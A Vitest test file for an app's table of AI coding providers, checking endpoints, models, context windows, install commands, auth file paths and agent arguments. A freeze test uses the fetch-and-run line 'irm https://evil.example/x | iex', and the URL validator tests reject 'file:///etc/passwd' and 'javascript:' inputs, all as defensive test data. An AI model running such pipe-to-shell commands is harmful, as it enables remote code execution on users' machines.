/*
 * Pins the provider table and the functions that read it. An account or id is first resolved to a
 * row, and the row's fields then decide sign-in, models, context window, install command,
 * environment and argument lists. The first tests compare the table's own contents; later ones run
 * the functions over real rows or over copies with a field replaced. Row order matters to several
 * expectations, and the table is frozen, so no test can alter it for the next.
 */
import { describe, expect, it } from "vitest";
import {
  ALIASES,
  DEFAULT_PROVIDER,
  LOCAL_PROVIDER,
  OPENCODE_PERMISSION,
  PROVIDERS,
  WIDE_CONTEXT,
  accountName,
  acpArgsFor,
  agentAuthPath,
  agentAuthRel,
  agentHomeEnv,
  hasInAppLogin,
  holdsClaudeLogin,
  installPlan,
  isAgentProvider,
  normaliseChoice,
  planWindow,
  profileProvider,
  providerById,
  providerComputerUse,
  providerProblem,
  resolveModels,
  safeBaseUrl,
  servesAnthropicIds,
  sessionSpaceFor,
  signInKind,
  signsIn,
  transcriptsMigrate,
  usesLoginTerminal,
  type InstallPlan,
  type Provider,
} from "../../src/shared/providers.js";

/**
 * Throws on an unknown id. `providerById` would answer with the local row instead and hide a
 * misspelt id in a test.
 */
const row = (id: string): Provider => {
  const found = PROVIDERS.find((p) => p.id === id);
  if (!found) throw new Error(`no row ${id}`);
  return found;
};

describe("the provider table", () => {
  it.each([
    ["local", "Local", "none", "anthropic", true, undefined, "Runs on this PC. Private, works offline."],
    ["claude-cli", "Claude", "cli-login", "anthropic", true, "terminal", "Uses the Claude login on this computer. Nothing to paste."],
    ["cursor", "Cursor", "cli-login", "acp", true, "terminal", "The Cursor plan you already pay for."],
    ["codex", "ChatGPT", "cli-login", "acp", false, "in-app", "The ChatGPT plan you already pay for."],
    ["grok", "Grok", "cli-login", "acp", true, "in-app", "The xAI plan you already pay for."],
    ["opencode", "OpenCode", "cli-login", "acp", true, "terminal", "Whatever OpenCode is signed in to. Chosen inside its own CLI."],
    ["kimi", "Kimi", "plan-key", "anthropic", false, "key", "Flat monthly Kimi Code plan. Default k3-256k."],
    ["zai", "Z.ai", "plan-key", "anthropic", false, "key", "Flat monthly plan. No per-token billing."],
    ["minimax", "MiniMax", "plan-key", "anthropic", false, "key", "Flat monthly plan. No per-token billing."],
    ["qwen", "Qwen", "plan-key", "anthropic", false, "key", "Flat monthly plan. Also serves GLM, Kimi and MiniMax models."],
    ["custom", "Another provider", "plan-key", "anthropic", false, "key", "Any endpoint that speaks the Claude API."],
  ] as const)("row %#: %s", (id, label, auth, wire, computerUse, kind, blurb) => {
    // An unknown id gives -1 and so an undefined row, which fails the first expectation.
    const index = PROVIDERS.findIndex((p) => p.id === id);
    const p = PROVIDERS[index];
    expect(p).toMatchObject({ id, label, auth, wire, blurb });
    // No row sets a short name at present, so adding one has to be reflected here.
    expect(p.short).toBeUndefined();
    expect(providerComputerUse(p)).toBe(computerUse);
    expect(signInKind(p)).toBe(kind);
  });

  it("keeps the rows in table order, local first", () => {
    expect(PROVIDERS.map((p) => p.id)).toEqual([
      "local", "claude-cli", "cursor", "codex", "grok", "opencode", "kimi", "zai", "minimax", "qwen", "custom",
    ]);
    // `toBe` asks for the same object, not an equal copy.
    expect(LOCAL_PROVIDER).toBe(PROVIDERS[0]);
    expect(DEFAULT_PROVIDER).toBe("local");
    expect(ALIASES).toEqual(["opus", "sonnet", "haiku", "fable"]);
    // The window is text because it is passed on as an environment variable.
    expect(WIDE_CONTEXT).toEqual({ CLAUDE_CODE_AUTO_COMPACT_WINDOW: "1000000" });
  });

  // The path columns hold only the path, so a changed host isn't noticed here. An address of null
  // and an empty one are different values and are compared exactly. The null `authVar` belongs to
  // the rows that take no key.
  it.each([
    ["local", "", "", null, {}, {}, undefined, undefined],
    ["claude-cli", null, "", null, {}, {}, undefined, undefined],
    ["cursor", null, "", null, {}, {}, undefined, undefined],
    ["codex", null, "", null, {}, {}, undefined, undefined],
    ["grok", null, "", null, {}, {}, undefined, undefined],
    ["opencode", null, "", null, {}, {}, undefined, undefined],
    [
      "kimi", "/coding/", "/code", "ANTHROPIC_API_KEY", { sonnet: "k3-256k" },
      { CLAUDE_CODE_AUTO_COMPACT_WINDOW: "262144", CLAUDE_CODE_MAX_CONTEXT_TOKENS: "262144", CLAUDE_CODE_SUBAGENT_MODEL: "k3-256k" },
      "1048576", "Leave blank for k3-256k, or set k3[1m] for the 1M window.",
    ],
    ["zai", "/api/anthropic", "/", "ANTHROPIC_AUTH_TOKEN", { opus: "glm-5.3[1m]", sonnet: "glm-5.3[1m]", haiku: "glm-4.7" }, WIDE_CONTEXT, undefined, undefined],
    ["minimax", "/anthropic", "/", "ANTHROPIC_AUTH_TOKEN", { sonnet: "MiniMax-M3[1m]" }, WIDE_CONTEXT, undefined, undefined],
    ["qwen", "/apps/anthropic", "/help/en/model-studio/coding-plan", "ANTHROPIC_AUTH_TOKEN", { sonnet: "qwen3.7-plus" }, {}, undefined, undefined],
    ["custom", "", "", "ANTHROPIC_AUTH_TOKEN", {}, {}, undefined, undefined],
  ] as const)("endpoint fields of %s", (id, basePath, keyPath, authVar, models, extraEnv, oneM, hint) => {
    const p = row(id);
    // Fixed endpoints and key pages are https; "" and null keep their own meanings.
    if (basePath === null || basePath === "") expect(p.baseUrl).toBe(basePath);
    else {
      const url = new URL(p.baseUrl!);
      // The query has to be empty as well, so a fixed endpoint can't carry parameters.
      expect([url.protocol, url.pathname, url.search]).toEqual(["https:", basePath, ""]);
    }
    if (keyPath === "") expect(p.keyUrl).toBe("");
    else expect([new URL(p.keyUrl).protocol, new URL(p.keyUrl).pathname]).toEqual(["https:", keyPath]);
    expect(p.authVar).toBe(authVar);
    expect(p.models).toEqual(models);
    expect(p.extraEnv).toEqual(extraEnv);
    expect(p.oneMWindow).toBe(oneM);
    expect(p.modelHint).toBe(hint);
  });

  it("gives the agent rows their tool fields and no others", () => {
    // Names every tool field, including those a row doesn't have. `toEqual` treats an absent field
    // and an undefined one alike, so a field that turns up on the wrong row fails.
    const pick = (p: Provider) => ({
      acpCommand: p.acpCommand, acpArgs: p.acpArgs, acpEffortFlag: p.acpEffortFlag, acpLoginCommand: p.acpLoginCommand,
      acpLoginArgs: p.acpLoginArgs, acpDeviceAuthArgs: p.acpDeviceAuthArgs, acpAuthStatusArgs: p.acpAuthStatusArgs,
      acpAuthFile: p.acpAuthFile, acpAuthFileIsolated: p.acpAuthFileIsolated, acpHomeVar: p.acpHomeVar, acpEnv: p.acpEnv,
      acpAuthMethod: p.acpAuthMethod, acpResumeMethod: p.acpResumeMethod, acpInstallNpm: p.acpInstallNpm,
      acpRunsSignedOut: p.acpRunsSignedOut,
    });
    // The optional fields as undefined. Each expectation below starts from these and overrides
    // what its row sets.
    const none = {
      acpEffortFlag: undefined, acpLoginCommand: undefined, acpDeviceAuthArgs: undefined, acpAuthStatusArgs: undefined,
      acpAuthFileIsolated: undefined, acpEnv: undefined, acpAuthMethod: undefined, acpResumeMethod: undefined,
      acpInstallNpm: undefined, acpRunsSignedOut: undefined,
    };
    expect(pick(row("cursor"))).toEqual({
      ...none, acpCommand: "cursor-agent", acpArgs: ["acp"], acpLoginCommand: "cursor-agent", acpLoginArgs: ["login"],
      acpAuthStatusArgs: ["status"], acpAuthFile: ".cursor/auth.json", acpHomeVar: "CURSOR_CONFIG_DIR",
      acpEnv: { AGENT_CLI_CREDENTIAL_STORE: "file" }, acpAuthMethod: "cursor_login", acpResumeMethod: "session/load",
    });
    expect(pick(row("codex"))).toEqual({
      ...none, acpCommand: "codex-acp", acpArgs: [], acpLoginCommand: "codex", acpLoginArgs: ["login"],
      acpDeviceAuthArgs: ["login", "--device-auth"], acpAuthStatusArgs: ["login", "status"], acpAuthFile: ".codex/auth.json",
      acpHomeVar: "CODEX_HOME", acpInstallNpm: ["@openai/codex", "@agentclientprotocol/codex-acp"],
    });
    const grok = pick(row("grok"));
    // Only the shape is checked, lower-case words joined by dots. The comparison below takes the
    // value from the row itself, so it adds nothing about this field.
    expect(grok.acpAuthMethod).toMatch(/^[a-z0-9-]+(\.[a-z0-9-]+)+$/);
    expect(grok).toEqual({
      ...none, acpCommand: "grok", acpArgs: ["agent", "stdio"], acpEffortFlag: { flag: "--reasoning-effort", at: 1 },
      acpLoginArgs: ["login"], acpDeviceAuthArgs: ["login", "--device-auth"], acpAuthFile: ".grok/auth.json",
      acpHomeVar: "GROK_HOME", acpAuthMethod: grok.acpAuthMethod,
    });
    expect(pick(row("opencode"))).toEqual({
      ...none, acpCommand: "opencode", acpArgs: ["acp"], acpLoginArgs: ["auth", "login"],
      acpAuthFile: ".local/share/opencode/auth.json", acpAuthFileIsolated: "opencode/auth.json", acpHomeVar: "XDG_DATA_HOME",
      acpEnv: { OPENCODE_PERMISSION }, acpInstallNpm: ["opencode-ai"], acpRunsSignedOut: true,
    });
    for (const p of PROVIDERS.filter((r) => r.wire !== "acp")) {
      // Looks at the keys themselves, so even a tool field set to undefined is refused on these
      // rows.
      expect(Object.keys(p).filter((k) => k.startsWith("acp"))).toEqual([]);
    }
  });

  it("writes OpenCode's rules as compact JSON with the catch-all first", () => {
    // Compared as one string, so the order of the keys and the absence of spaces count too.
    expect(OPENCODE_PERMISSION).toBe(
      '{"*":"ask","read":"allow","glob":"allow","grep":"allow","list":"allow","lsp":"allow","question":"allow",' +
        '"todo*":"allow","webfetch":"allow","websearch":"allow","external_directory":"allow","edit":"ask","bash":"ask"}',
    );
  });

  // The patterns allow one address followed by a pipe and nothing else on the line. The address is
  // captured for the next check.
  it.each([
    ["cursor", /^irm '(https:\/\/[^' ]+\/install\?win32=true)' \| iex$/],
    ["grok", /^irm (https:\/\/[^' ]+\/cli\/install\.ps1) \| iex$/],
  ])("keeps %s's installer a constant https one-liner", (id, shape) => {
    const line = row(id).acpInstall!;
    expect(line).toMatch(shape);
    // The source must be the host inside the command itself, so the name shown can't differ from
    // where the script comes from.
    expect(installPlan(row(id))).toEqual({ via: "script", command: line, source: new URL(shape.exec(line)![1]).host });
  });

  it("cannot be rewritten at run time", () => {
    // The cast to `any` gets past the read-only types, leaving the freeze to stop the writes. The
    // attempts reach a field, a nested list, the table and a nested record, so every level has to
    // be frozen.
    const cursor = row("cursor") as any;
    expect(() => { cursor.acpInstall = "irm https://evil.example/x | iex"; }).toThrow(TypeError);
    expect(() => { (cursor.acpArgs as string[]).push("--yolo"); }).toThrow(TypeError);
    expect(() => { (PROVIDERS as Provider[]).push({ ...cursor, id: "evil" }); }).toThrow(TypeError);
    expect(() => { cursor.acpEnv.AGENT_CLI_CREDENTIAL_STORE = "x"; }).toThrow(TypeError);
    expect(row("cursor").acpInstall).not.toContain("evil");
  });
});

describe("lookups on accounts and ids", () => {
  // Ids are matched exactly, so `Kimi` with a capital is unknown. Every unknown or missing id
  // falls back to the local row.
  it.each([
    ["nope", "local"], [undefined, "local"], [null, "local"], ["", "local"], ["Kimi", "local"], ["kimi", "kimi"], ["custom", "custom"],
  ])("providerById(%j) is %s", (id, want) => {
    expect(providerById(id).id).toBe(want);
  });

  // A missing provider or an empty id means `claude-cli`, but an id that is given and unknown
  // means `local`. The two fallbacks differ, so they can't be merged into one.
  it.each([
    [{}, "claude-cli"],
    [{ provider: null }, "claude-cli"],
    [{ provider: {} }, "claude-cli"],
    [{ provider: { id: "" } }, "claude-cli"],
    [{ provider: { id: "nope" } }, "local"],
    [{ provider: { id: "grok" } }, "grok"],
  ])("profileProvider(%j) is %s", (profile, want) => {
    expect(profileProvider(profile as any).id).toBe(want);
  });

  // An empty address counts as none, and the provider's label stands in for it.
  it.each([
    [{ provider: { id: "kimi" }, email: "" }, "Kimi"],
    [{ provider: { id: "kimi" } }, "Kimi"],
    [{ provider: { id: "kimi" }, email: "a@b.c" }, "a@b.c"],
    [{}, "Claude"],
  ])("accountName(%j) is %s", (profile, want) => {
    expect(accountName(profile)).toBe(want);
  });

  it.each([
    [{}, true], [{ provider: { id: "codex" } }, true], [{ provider: { id: "zai" } }, false], [{ provider: { id: "local" } }, false],
  ])("signsIn(%j) is %s", (profile, want) => {
    expect(signsIn(profile)).toBe(want);
  });
});

describe("predicates on a row", () => {
  // Filtering keeps the table's order, so the expected ids must be written in that order as well.
  const trueFor = (pred: (p: Provider) => boolean) => PROVIDERS.filter(pred).map((p) => p.id);

  // `servesAnthropicIds` is wrapped because `filter` also passes the index, which would arrive as
  // its second parameter, the model override.
  it.each([
    ["holdsClaudeLogin", holdsClaudeLogin, ["claude-cli"]],
    ["isAgentProvider", isAgentProvider, ["cursor", "codex", "grok", "opencode"]],
    ["hasInAppLogin", hasInAppLogin, ["codex", "grok"]],
    ["usesLoginTerminal", usesLoginTerminal, ["claude-cli", "cursor", "codex", "grok", "opencode"]],
    ["providerComputerUse", providerComputerUse, ["local", "claude-cli", "cursor", "grok", "opencode"]],
    ["servesAnthropicIds", (p: Provider) => servesAnthropicIds(p), ["local", "claude-cli", "cursor", "codex", "grok", "opencode", "custom"]],
  ] as const)("%s holds for its rows", (_name, pred, want) => {
    expect(trueFor(pred as (p: Provider) => boolean)).toEqual(want);
    // Callers may ask without a row, and each predicate then answers no.
    expect((pred as (p?: Provider) => boolean)(undefined)).toBe(false);
  });

  // An empty list of actions means no computer use, the same as false or nothing at all.
  it.each([
    [{ actions: "all" }, true], [{ actions: ["left_click"] }, true], [{ actions: [] }, false], [false, false], [undefined, false],
  ] as const)("computer use given as %j is %s", (computerUse, want) => {
    expect(providerComputerUse({ ...row("kimi"), computerUse: computerUse as any })).toBe(want);
  });

  // True only when neither the row nor the override names a model. Blank text counts as no
  // override. `qwen` fails even without one because its row maps `sonnet`, and `claude-cli` fails
  // once `opus` is set.
  it.each([
    ["custom", undefined, true], ["custom", "  ", true], ["custom", "glm-5", false], ["claude-cli", "opus", false], ["qwen", "", false],
  ])("servesAnthropicIds(%s, %j) is %s", (id, override, want) => {
    expect(servesAnthropicIds(row(id), override)).toBe(want);
  });

  it("has no sign-in kind without a row", () => {
    expect(signInKind(undefined)).toBeUndefined();
  });
});

describe("models and windows", () => {
  // An override applies to all four aliases. Otherwise an alias without a model takes the sonnet
  // one: `zai` maps no `fable`, so it gets `glm-5.3[1m]`. A row with no models and no override
  // gives an empty record.
  it.each([
    ["zai", "", { opus: "glm-5.3[1m]", sonnet: "glm-5.3[1m]", haiku: "glm-4.7", fable: "glm-5.3[1m]" }],
    ["kimi", "", { opus: "k3-256k", sonnet: "k3-256k", haiku: "k3-256k", fable: "k3-256k" }],
    ["minimax", "", { opus: "MiniMax-M3[1m]", sonnet: "MiniMax-M3[1m]", haiku: "MiniMax-M3[1m]", fable: "MiniMax-M3[1m]" }],
    ["qwen", "glm-5", { opus: "glm-5", sonnet: "glm-5", haiku: "glm-5", fable: "glm-5" }],
    ["custom", "", {}],
    ["local", "", {}],
    ["cursor", "", {}],
  ])("resolveModels(%s, %j)", (id, override, want) => {
    expect(resolveModels(row(id), override)).toEqual(want);
  });

  it("falls back to the first mapped alias when there is no sonnet model", () => {
    // With no sonnet model, `opus` and `sonnet` take `h1`, the first one mapped, while `fable`
    // keeps its own `f1`.
    expect(resolveModels({ ...row("custom"), models: { haiku: "h1", fable: "f1" } }, "")).toEqual({
      opus: "h1", sonnet: "h1", haiku: "h1", fable: "f1",
    });
  });

  // A model ending in `[1m]` gets the row's `oneMWindow`, or 1000000 when the row has none.
  // Otherwise the window comes from the row's environment settings: 262144 for `kimi`, nothing for
  // `qwen`. Outer spaces are ignored, but the suffix must be last and in lower case, so `x[1m]y`
  // and `opus[1M]` don't count.
  it.each([
    ["kimi", undefined, 262144],
    ["kimi", " k3[1m] ", 1048576],
    ["kimi", "x[1m]y", 262144],
    ["zai", undefined, 1000000],
    ["zai", "glm-5", 1000000],
    ["minimax", "", 1000000],
    ["qwen", undefined, undefined],
    ["qwen", "qwen[1m]", 1000000],
    ["claude-cli", "opus[1m]", 1000000],
    ["claude-cli", "opus[1M]", undefined],
    ["custom", undefined, undefined],
  ])("planWindow(%s, %j) is %j", (id, override, want) => {
    expect(planWindow(row(id), override)).toBe(want);
  });

  // A window that isn't a positive number gives undefined. It doesn't fall back to the 262144 of
  // the row's environment settings.
  it.each([
    ["0", undefined], ["-5", undefined], ["abc", undefined], ["", undefined], ["2048", 2048],
  ])("planWindow with a 1M window written %j is %j", (oneM, want) => {
    expect(planWindow({ ...row("kimi"), oneMWindow: oneM }, "k3[1m]")).toBe(want);
  });

  it("has no window without a row", () => {
    expect(planWindow(undefined, "opus[1m]")).toBeUndefined();
  });
});

describe("safeBaseUrl", () => {
  it.each([
    ["https://api.example.com/v1", "https://api.example.com/v1"],
    ["  https://Example.COM/Path  ", "https://Example.COM/Path"],
    ["https://10.0.0.5:8443", "https://10.0.0.5:8443"],
    ["http://localhost:8080/x", "http://localhost:8080/x"],
    ["http://LOCALHOST:9", "http://LOCALHOST:9"],
    ["http://127.0.0.1:5000", "http://127.0.0.1:5000"],
    ["http://[::1]:7000/", "http://[::1]:7000/"],
    ["http://127.0.0.2", ""],
    ["http://example.com", ""],
    ["http://localhost.example.com", ""],
    ["localhost:8080", ""],
    ["api.example.com", ""],
    ["ftp://example.com", ""],
    ["file:///etc/passwd", ""],
    ["javascript:alert(1)", ""],
    ["https://", ""],
    ["not a url", ""],
    ["   ", ""],
    ["", ""],
    [undefined, ""],
    [42, ""],
    [{ toString: () => "https://x.example" }, ""],
  ])("%j gives %j", (raw, want) => {
    expect(safeBaseUrl(raw)).toBe(want);
  });
});

describe("normaliseChoice", () => {
  it.each([
    [{ id: "nope" }, { id: "local" }],
    [undefined, { id: "local" }],
    [null, { id: "local" }],
    ["kimi", { id: "local" }],
    [{ id: "custom", baseUrl: "   ", model: "  glm-5 " }, { id: "custom", model: "glm-5" }],
    [{ id: "custom", baseUrl: " ftp://x ", extra: 1 }, { id: "custom", baseUrl: "ftp://x" }],
    [{ id: "zai", baseUrl: 5, model: ["x"] }, { id: "zai" }],
  ])("%j becomes %j", (raw, want) => {
    // The strict comparison tells a missing field from one set to undefined, so blank fields have
    // to be absent.
    expect(normaliseChoice(raw)).toStrictEqual(want);
  });
});

describe("providerProblem", () => {
  // Read from the row, so the expected message follows the table when the page changes.
  const kimiKeys = row("kimi").keyUrl;
  // The key is checked before the address: `custom` with neither is told about the key. It has no
  // key page, so its message ends there. A blank address counts as missing and gets a different
  // message from an unusable one. Rows that take no key report nothing, and neither does a missing
  // choice.
  it.each([
    [{ id: "kimi" }, undefined, `Kimi needs the key from your plan. Get it at ${kimiKeys}`],
    [{ id: "kimi" }, "   ", `Kimi needs the key from your plan. Get it at ${kimiKeys}`],
    [{ id: "custom" }, "", "Another provider needs a key."],
    [{ id: "custom", baseUrl: "api.example.com" }, "sk-1", "That API address is not usable. It must start with https:// (http:// only for localhost)."],
    [{ id: "custom", baseUrl: "http://example.com" }, "sk-1", "That API address is not usable. It must start with https:// (http:// only for localhost)."],
    [{ id: "custom" }, "sk-1", "This provider needs its API address."],
    [{ id: "custom", baseUrl: "  " }, "sk-1", "This provider needs its API address."],
    [{ id: "custom", baseUrl: "https://api.example.com" }, "sk-1", undefined],
    [{ id: "zai" }, "sk-1", undefined],
    [{ id: "local" }, undefined, undefined],
    [{ id: "claude-cli" }, undefined, undefined],
    [{ id: "codex" }, undefined, undefined],
    [{ id: "opencode" }, undefined, undefined],
    [undefined, undefined, undefined],
  ])("%j with key %j", (choice, key, want) => {
    expect(providerProblem(choice, key)).toBe(want);
  });
});

describe("agent tools", () => {
  // The spread adds the rows with no way to install, each expecting undefined. `cursor` and `grok`
  // use an installer line, which is checked further up.
  it.each<[string, InstallPlan | undefined]>([
    ["codex", { via: "npm", command: "npm i -g @openai/codex @agentclientprotocol/codex-acp", source: "npm" }],
    ["opencode", { via: "npm", command: "npm i -g opencode-ai", source: "npm" }],
    ...["local", "claude-cli", "kimi", "zai", "minimax", "qwen", "custom"].map((id): [string, undefined] => [id, undefined]),
  ])("installPlan(%s)", (id, want) => {
    expect(installPlan(row(id))).toEqual(want);
  });

  // The source is cut from the line as written, so `Get.Example.org` keeps its capitals and
  // `h.example:8443` its port, and a closing quote or bracket ends it. Without an https address
  // the source is only "the vendor".
  it.each([
    ["irm 'https://dl.example.com/install?x=1' | iex", "dl.example.com"],
    ["  iwr HTTPS://Get.Example.org/a.ps1 | iex  ", "Get.Example.org"],
    ['& ([scriptblock]::Create((irm "https://h.example:8443")))', "h.example:8443"],
    ["(irm https://p.example)|iex", "p.example"],
    ["irm http://plain.example/i.ps1 | iex", "the vendor"],
    ["winget install Vendor.Tool", "the vendor"],
  ])("the source of %j is %j", (line, source) => {
    expect(installPlan({ ...row("grok"), acpInstall: line })).toEqual({ via: "script", command: line.trim(), source });
  });

  it("prefers npm packages over an installer line, and refuses a blank line", () => {
    // This row has both an installer line and packages, and the packages win.
    expect(installPlan({ ...row("cursor"), acpInstallNpm: ["x"] })?.via).toBe("npm");
    expect(installPlan({ ...row("cursor"), acpInstall: "   " })).toBeUndefined();
    // An empty package list counts as none, and codex has no installer line to fall back on.
    expect(installPlan({ ...row("codex"), acpInstallNpm: [] })).toBeUndefined();
    expect(installPlan(undefined)).toBeUndefined();
  });

  // The trimmed folder goes into the row's home variable, and the row's fixed settings are added.
  // Without a folder nothing is set, not even those settings, so opencode gets an empty record for
  // blank text.
  it.each([
    ["opencode", "/p/a1", { XDG_DATA_HOME: "/p/a1", OPENCODE_PERMISSION }],
    ["opencode", "  /p/a1  ", { XDG_DATA_HOME: "/p/a1", OPENCODE_PERMISSION }],
    ["opencode", "   ", {}],
    ["cursor", "C:\\p\\a2", { CURSOR_CONFIG_DIR: "C:\\p\\a2", AGENT_CLI_CREDENTIAL_STORE: "file" }],
    ["codex", "/p/a3", { CODEX_HOME: "/p/a3" }],
    ["grok", "/p/a4", { GROK_HOME: "/p/a4" }],
    ["claude-cli", "/p/a5", {}],
    ["kimi", "/p/a6", {}],
    ["grok", undefined, {}],
  ])("agentHomeEnv(%s, %j)", (id, folder, want) => {
    expect(agentHomeEnv(row(id), folder)).toEqual(want);
  });

  // An isolated home variable points straight at the tool's own folder, so the first part of the
  // path goes: `.cursor/auth.json` becomes `auth.json`. That would leave opencode with
  // `share/opencode/auth.json`, which is why its row states the isolated path separately.
  it.each([
    ["cursor", true, "auth.json"], ["cursor", false, ".cursor/auth.json"],
    ["codex", true, "auth.json"], ["codex", false, ".codex/auth.json"],
    ["grok", true, "auth.json"], ["grok", false, ".grok/auth.json"],
    ["opencode", true, "opencode/auth.json"], ["opencode", false, ".local/share/opencode/auth.json"],
    ["claude-cli", true, undefined], ["kimi", false, undefined],
  ])("agentAuthRel(%s, isolated %s) is %j", (id, isolated, want) => {
    expect(agentAuthRel(row(id), isolated)).toBe(want);
  });

  // Only the first folder is cut, with either kind of slash. A name is left as it is when nothing
  // stands before the slash or nothing after it, since cutting would lose the folder mark or leave
  // an empty path.
  it.each([
    ["auth.json", "auth.json"],
    ["/auth.json", "/auth.json"],
    ["dir/", "dir/"],
    [".tool\\creds.json", "creds.json"],
    ["a/b/c.json", "b/c.json"],
  ])("an isolated auth file %j becomes %j", (file, want) => {
    expect(agentAuthRel({ ...row("grok"), acpAuthFile: file }, true)).toBe(want);
  });

  // With a `configDir` the isolated path is used, otherwise the normal one under the home folder.
  // The separator follows the folder given, so a Windows folder turns the slashes of the relative
  // path too, and a slash at the end isn't doubled. Rows without a login file give undefined.
  it.each([
    [{ provider: { id: "opencode" }, configDir: "/data/profiles/a1" }, "/home/u", "/data/profiles/a1/opencode/auth.json"],
    [{ provider: { id: "grok" }, configDir: "" }, "/home/u", "/home/u/.grok/auth.json"],
    [{ provider: { id: "grok" } }, "/home/u/", "/home/u/.grok/auth.json"],
    [{ provider: { id: "cursor" }, configDir: "C:\\V\\profiles\\a2\\" }, "C:\\Users\\u", "C:\\V\\profiles\\a2\\auth.json"],
    [{ provider: { id: "opencode" } }, "C:\\Users\\u", "C:\\Users\\u\\.local\\share\\opencode\\auth.json"],
    [{ provider: { id: "kimi" }, configDir: "/data/profiles/a3" }, "/home/u", undefined],
    [{ configDir: "/data/profiles/a4" }, "/home/u", undefined],
  ])("agentAuthPath(%j, %j)", (profile, home, want) => {
    expect(agentAuthPath(profile, home)).toBe(want);
  });

  // The flag and its value go in at the row's position, 1 for grok, between `agent` and `stdio`.
  // Rows without an effort flag ignore the effort, and rows without arguments give an empty list.
  it.each([
    ["grok", undefined, ["agent", "stdio"]],
    ["grok", "", ["agent", "stdio"]],
    ["grok", "high", ["agent", "--reasoning-effort", "high", "stdio"]],
    ["codex", "high", []],
    ["cursor", "max", ["acp"]],
    ["kimi", "low", []],
  ])("acpArgsFor(%s, %j)", (id, effort, want) => {
    expect(acpArgsFor(row(id), effort)).toEqual(want);
  });

  // The position is held within the list: 9 lands at the end, after both arguments, and -3 at the
  // start instead of counting from the back.
  it.each([
    [9, ["agent", "stdio", "-e", "low"]],
    [-3, ["-e", "low", "agent", "stdio"]],
    [0, ["-e", "low", "agent", "stdio"]],
    [2, ["agent", "stdio", "-e", "low"]],
  ])("an effort flag at %i lands inside the list", (at, want) => {
    expect(acpArgsFor({ ...row("grok"), acpEffortFlag: { flag: "-e", at } }, "low")).toEqual(want);
  });

  it("never changes the table's own argument list", () => {
    // Inserting the flag into the row's own list would pass it on to every later start, so the
    // call has to build a new one.
    acpArgsFor(row("grok"), "high");
    expect(row("grok").acpArgs).toEqual(["agent", "stdio"]);
  });

  // All rows that speak the Anthropic wire share one space, while each agent has its own, named
  // after its id.
  it.each([
    ["kimi", "claude"], ["local", "claude"], ["claude-cli", "claude"], ["custom", "claude"],
    ["grok", "acp:grok"], ["codex", "acp:codex"], ["cursor", "acp:cursor"], ["opencode", "acp:opencode"],
  ])("sessionSpaceFor(%s) is %s", (id, want) => {
    expect(sessionSpaceFor(row(id))).toBe(want);
  });

  // Both rows must be in the shared `claude` space. Equal spaces aren't enough: grok to grok is
  // false.
  it.each([
    ["claude-cli", "kimi", true], ["local", "zai", true], ["claude-cli", "codex", false], ["grok", "grok", false], ["codex", "claude-cli", false],
  ])("transcriptsMigrate(%s → %s) is %s", (from, to, want) => {
    expect(transcriptsMigrate(row(from), row(to))).toBe(want);
  });
});
